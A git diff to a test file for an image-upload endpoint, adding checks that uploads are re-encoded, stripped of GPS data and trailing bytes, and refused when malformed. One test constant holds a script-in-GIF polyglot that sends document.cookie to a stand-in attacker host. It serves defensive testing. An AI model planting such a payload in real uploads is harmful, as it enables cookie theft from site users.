@@ -1,13 +1,17 @@
-import { existsSync, readdirSync } from 'node:fs'
+import { existsSync, readdirSync, readFileSync } from 'node:fs'
 import { join } from 'node:path'
+import sharp from 'sharp'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import { PUBLIC_DIR } from '../src/plugins/static.ts'
-import { build, multipart, type Part, type TestApp } from './helpers.ts'
+import { blankPng, build, GPS_POINTER, jpegWithGps, multipart, type Part, type TestApp } from './helpers.ts'
 
-const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d49444154789c6360000002000100e221bc330000000049454e44ae426082', 'hex')
-const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(60)])
-const GIF = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1')
-const WEBP = Buffer.concat([Buffer.from('RIFF\x1a\x00\x00\x00WEBPVP8L', 'latin1'), Buffer.alloc(14)])
+const PNG = blankPng(1, 1)
+const drawn = (format: 'jpeg' | 'gif' | 'webp') => sharp({ create: { width: 8, height: 6, channels: 3, background: '#cc3366' } }).toFormat(format).toBuffer()
+let JPEG: Buffer
+let GIF: Buffer
+let WEBP: Buffer
+/** Script after a GIF's trailer: a browser that sniffs the file as script would run it. */
+const SCRIPT = Buffer.from('\n*/=1;fetch("//evil.example/?"+document.cookie)//')
 
 const picture = (data: Buffer, filename = 'me.png', type = 'image/png'): Part => ({ name: 'file', filename, type, data })
 
@@ -16,6 +20,7 @@ let jwt: string
 beforeAll(async () => {
   t = await build()
   ;({ jwt } = await t.signIn())
+  ;[JPEG, GIF, WEBP] = await Promise.all([drawn('jpeg'), drawn('gif'), drawn('webp')])
 })
 afterAll(() => t.close())
 
@@ -49,7 +54,7 @@ describe('POST /api/Aliyun/UpTouXiang', () => {
     expect(served.statusCode).toBe(200)
     expect(served.headers['content-type']).toBe('image/png')
     expect(served.headers['x-content-type-options']).toBe('nosniff')
-    expect(served.rawPayload.equals(PNG)).toBe(true)
+    expect(await sharp(served.rawPayload).metadata()).toMatchObject({ format: 'png', width: 1, height: 1 })
 
     expect((await t.signIn()).tx).toBe(url)
     expect((await t.post('/api/Applets/GetUserInfo', {}, { token: jwt })).body.data).toMatchObject({ tx: url })
@@ -69,14 +74,31 @@ describe('POST /api/Aliyun/UpTouXiang', () => {
     expect(incoming()).toEqual([])
   })
 
-  it.each([
-    ['JPEG named as PNG', JPEG, 'jpg'],
-    ['GIF', GIF, 'gif'],
-    ['WebP', WEBP, 'webp'],
+  it.each<[string, () => Buffer, string]>([
+    ['JPEG named as PNG', () => JPEG, 'jpg'],
+    ['GIF', () => GIF, 'gif'],
+    ['WebP', () => WEBP, 'webp'],
   ])('names a %s by its content', async (_case, data, extension) => {
-    const { body } = await upload([picture(data, 'photo.png', 'image/png')])
+    const { body } = await upload([picture(data(), 'photo.png', 'image/png')])
     expect(body.code).toBe(0)
     expect(body.url).toMatch(new RegExp(`\\.${extension}$`))
+  })
+
+  it('keeps the picture only re-encoded: upright, without its GPS, without what follows the image', async () => {
+    const photo = await jpegWithGps()
+    const gif = Buffer.concat([GIF, SCRIPT])
+    const stored = async (data: Buffer, filename: string, type: string) => {
+      const { body } = await upload([picture(data, filename, type)])
+      expect(body.code).toBe(0)
+      return readFileSync(join(t.dataDir, new URL(body.url as string).pathname.slice(1)))
+    }
+    const jpeg = await stored(photo, 'me.jpg', 'image/jpeg')
+    const info = await sharp(jpeg).metadata()
+    expect(info.exif?.includes(GPS_POINTER) ?? false).toBe(false)
+    expect([info.width, info.height, info.orientation ?? 1]).toEqual([20, 40, 1])
+    const kept = await stored(gif, 'me.gif', 'image/gif')
+    expect(kept.includes(Buffer.from('document.cookie'))).toBe(false)
+    expect(await sharp(kept).metadata()).toMatchObject({ format: 'gif', width: 8, height: 6 })
   })
 
   describe('refusals', () => {
@@ -86,6 +108,10 @@ describe('POST /api/Aliyun/UpTouXiang', () => {
       ['text named as a picture', [picture(Buffer.from('just some text'), 'a.png', 'image/png')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
       ['an SVG', [picture(Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'), 'a.svg', 'image/svg+xml')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
       ['an empty file', [picture(Buffer.alloc(0))], '只能上传JPG、PNG、GIF或WebP格式的图片'],
+      ['a script behind a GIF header', [picture(Buffer.concat([Buffer.from('GIF89a/*\x01\x00\x00\x00\x00', 'latin1'), SCRIPT]), 'me.gif', 'image/gif')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
+      ['a PNG cut after its header', [picture(PNG.subarray(0, 40))], '只能上传JPG、PNG、GIF或WebP格式的图片'],
+      ['a JPEG of nothing but its first bytes', [picture(Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(60)]), 'me.jpg', 'image/jpeg')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
+      ['a small PNG declaring 30000×30000 pixels', [picture(blankPng(30000, 30000))], '图片尺寸过大，请换一张图片'],
       ['a picture over 5MB', [picture(big)], '上传的文件过大，最大5MB'],
       ['text in place of the file', [{ name: 'file', value: 'me.png' }], '请选择要上传的图片'],
       ['two files', [picture(PNG), picture(PNG)], '上传的内容过多'],
